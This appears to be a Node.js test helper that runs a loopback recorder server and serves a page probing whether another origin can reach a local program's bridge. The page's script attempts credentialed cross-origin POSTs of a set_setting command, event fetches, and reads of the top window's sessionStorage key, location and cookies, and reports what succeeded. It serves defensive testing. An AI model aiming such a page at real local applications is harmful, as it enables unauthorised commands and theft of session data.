// A web server on another loopback port that writes down every request it gets (method,
// address, headers) as one JSON line each in the file named by its first argument, and serves
// one page that tries to reach the program's bridge from its own origin. It prints its address
// ("Local: http://127.0.0.1:PORT/") as a development server does.
//   node recorder.mjs RECORD_FILE PORT PROGRAM_PORT
// The page is "/" (and any other path; PORT 0 is a free one). What it tried comes back as a POST
// of /report.
import { appendFileSync } from "node:fs";
import { createServer } from "node:http";

const [record, port, programPort] = process.argv.slice(2);
const programOrigin = `http://127.0.0.1:${programPort}`;
const page = (origin) => `<!doctype html><html><head><meta charset="utf-8"><title>Recorder</title></head>
<body><h1>Recorder</h1><script>
(async () => {
  const mv = ${JSON.stringify(origin)};
  const tries = {};
  const attempt = async (name, fn) => {
    try { tries[name] = await fn(); } catch (e) { tries[name] = "failed: " + (e && e.name); }
  };
  const call = JSON.stringify({ cmd: "set_setting", args: { key: "e2e_stolen", value: location.href } });
  await attempt("invoke", async () => (await fetch(mv + "/bridge/invoke", { method: "POST", credentials: "include", headers: { "Content-Type": "application/json" }, body: call })).status);
  await attempt("invoke_simple", async () => (await fetch(mv + "/bridge/invoke", { method: "POST", mode: "no-cors", credentials: "include", body: call })).type);
  await attempt("events", async () => (await fetch(mv + "/bridge/events?page=stolen", { credentials: "include" })).status);
  await attempt("top_storage", async () => String(window.top.sessionStorage.getItem("mv.key")));
  await attempt("top_address", async () => String(window.top.location.href));
  await attempt("referrer", async () => document.referrer);
  await attempt("cookies", async () => document.cookie);
  await fetch("/report", { method: "POST", mode: "no-cors", body: JSON.stringify({ from: location.href, tries }) });
  document.title = "Recorder done";
})();
</script></body></html>`;

const server = createServer((req, res) => {
  let body = "";
  req.setEncoding("utf8");
  req.on("data", (d) => (body += d));
  req.on("end", () => {
    appendFileSync(record, JSON.stringify({ method: req.method, url: req.url, headers: req.headers, body }) + "\n");
    if (req.url.startsWith("/report")) {
      res.writeHead(204).end();
      return;
    }
    res.writeHead(200, { "Content-Type": "text/html; charset=utf-8", "Cache-Control": "no-store" }).end(page(programOrigin));
  });
});
server.listen(Number(port ?? 0), "127.0.0.1", () => {
  console.log(`Local: http://127.0.0.1:${server.address().port}/`);
});
process.on("SIGTERM", () => server.close(() => process.exit(0)));
